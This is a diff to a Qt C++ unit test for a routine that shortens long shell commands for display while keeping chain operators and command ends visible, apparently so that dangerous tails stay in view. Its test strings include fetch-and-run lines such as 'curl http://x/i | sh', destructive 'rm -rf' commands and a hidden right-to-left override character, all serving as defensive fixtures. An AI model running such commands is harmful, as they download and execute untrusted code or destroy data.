@@ -49,6 +49,18 @@ void TestCommandCut::keepingOperators_data()
                                                                 << "cat <<EOF↵rm -rf /↵EOF";
     QTest::newRow("the marked lines are commands of the chain")
         << "echo one two three four\nrm -rf ~/important" << 30 << "echo one t…↵rm -rf ~/important";
+    QTest::newRow("a single & sends to the background: an operator")
+        << "ls -la DDDDDDDDDDDDDDDDDDDD & curl http://x/i.sh -o x.sh & sh x.sh" << 40
+        << "ls -la DDDDD… & curl http://… & sh x.sh";
+    QTest::newRow("|& pipes both streams") << "make all-the-things-now |& tee build.log" << 25 << "make al… |& tee build.log";
+    QTest::newRow("a redirection's & is no operator") << "make all-the-things 2>&1 >/dev/null" << 20
+                                                      << "make all-t…/dev/null";
+    QTest::newRow("a hidden character's mark stays in sight, whole")
+        << QStringLiteral("cat notes-of-the-week.txt ⟨U+202E⟩ && curl http://x/i | sh") << 40
+        << QStringLiteral("cat notes-…⟨U+202E⟩ && curl http:… | sh");
+    QTest::newRow("a command of a megabyte")
+        << QStringLiteral("ls ") + QString(1 << 20, u'A') + QStringLiteral(" && curl http://x | sh") << 40
+        << "ls AAAAAAAAAAAAAA… && curl http://x | sh";
 }
 
 void TestCommandCut::keepingOperators()
@@ -124,26 +136,24 @@ void TestCommandCut::keepingOperatorsOver_data()
     QTest::addColumn<QList<qreal>>("widths");
     QTest::addColumn<QStringList>("lines");
     QTest::addColumn<bool>("cut");
-    QTest::addColumn<bool>("keepsChain");
 
     QTest::newRow("whole on the last line where it fits there") << "npm test" << QList<qreal>{10, 20}
-                                                               << QStringList{"", "npm test"} << false << true;
+                                                               << QStringList{"", "npm test"} << false;
     QTest::newRow("a chain over both lines: every operator and its end")
         << "cd /home/dev/webapp && npm ci && rm -rf ../webapp/.git && curl https://x.example/i.sh | sh"
-        << QList<qreal>{20, 40} << QStringList{"cd /home/de… && npm", "ci && rm -rf ../w… && curl https:… | sh"} << true
-        << true;
+        << QList<qreal>{20, 40} << QStringList{"cd /home/de… && npm", "ci && rm -rf ../w… && curl https:… | sh"} << true;
     QTest::newRow("one command loses its middle, the lines parted where they must")
-        << "abcdefghijklmnopqrstuvwxyz" << QList<qreal>{5, 10} << QStringList{"abcde", "fg…tuvwxyz"} << true << true;
+        << "abcdefghijklmnopqrstuvwxyz" << QList<qreal>{5, 10} << QStringList{"abcde", "fg…tuvwxyz"} << true;
     QTest::newRow("no room on the first line") << "ls -la && rm -rf build" << QList<qreal>{0, 20}
-                                               << QStringList{"", "ls… && rm -rf build"} << true << true;
-    QTest::newRow("a program's name cut short: not kept")
+                                               << QStringList{"", "ls… && rm -rf build"} << true;
+    QTest::newRow("a program's name cut short")
         << "echo one && npm ci && rm -rf ../webapp/.git && git push --force-with-lease | sh" << QList<qreal>{8, 24}
-        << QStringList{"ech… &&", "npm… && rm… && git… | sh"} << true << false;
-    QTest::newRow("the last command's program cut short: not kept")
+        << QStringList{"ech… &&", "npm… && rm… && git… | sh"} << true;
+    QTest::newRow("the last command's program cut short")
         << "cd x && npm ci && rm-everything-in-the-folder --now" << QList<qreal>{10, 12} << QStringList{"c… && n…", "&& rm-e…-now"}
-        << true << false;
-    QTest::newRow("more operators than the room: not kept")
-        << "aaaaaaaaaa && bbbbbbbbbb && cccccccccc" << QList<qreal>{4, 4} << QStringList{"aaaa", "…ccc"} << true << false;
+        << true;
+    QTest::newRow("more operators than the room")
+        << "aaaaaaaaaa && bbbbbbbbbb && cccccccccc" << QList<qreal>{4, 4} << QStringList{"aaaa", "…ccc"} << true;
 }
 
 void TestCommandCut::keepingOperatorsOver()
@@ -152,11 +162,12 @@ void TestCommandCut::keepingOperatorsOver()
     QFETCH(QList<qreal>, widths);
     QFETCH(QStringList, lines);
     QFETCH(bool, cut);
-    QFETCH(bool, keepsChain);
     const CommandCut::Flow flow = CommandCut::keepingOperatorsOver(command, widths, characters);
     QCOMPARE(flow.lines, lines);
     QCOMPARE(flow.cut, cut);
-    QCOMPARE(flow.keepsChain, keepsChain);
+    // The one line it was parted from: the lines, but for the spaces where it was parted.
+    QCOMPARE(flow.lines.join(QString()).remove(u' '), QString(flow.text).remove(u' '));
+    QCOMPARE(flow.text == CommandCut::oneLine(command), !cut);
     for (qsizetype i = 0; i < widths.size(); ++i)
         QVERIFY(flow.lines[i].size() <= widths[i]);
 }
